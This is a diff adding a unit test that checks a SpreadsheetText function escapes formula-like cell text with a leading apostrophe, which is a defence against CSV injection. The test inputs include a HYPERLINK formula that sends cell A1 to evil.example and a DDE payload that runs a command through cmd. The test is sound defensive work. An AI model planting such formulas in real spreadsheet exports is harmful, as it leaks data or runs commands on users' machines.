@@ -38,3 +38,25 @@ TEST(Delimited, JoinQuotesWhatSplitWouldBreak) {
     EXPECT_EQ(text, QStringLiteral("plain,\"with blank\",\"a,b\",\"q\"\"q\","));
     EXPECT_EQ(SplitDelimited(text, u','), items);
 }
+
+// Text a spreadsheet would run as a formula keeps a leading apostrophe; anything else stays.
+TEST(Delimited, SpreadsheetTextNeutralisesFormulas) {
+    const struct {
+        const char* text;
+        const char* cell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"},
+        {"+1+2", "'+1+2"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"plain", "plain"},
+        {"a=b", "a=b"},
+        {" =1", " =1"},
+        {"'=1", "'=1"},
+        {"", ""},
+    };
+    for (const auto& c : cases) EXPECT_EQ(SpreadsheetText(QString::fromUtf8(c.text)), QString::fromUtf8(c.cell)) << c.text;
+}
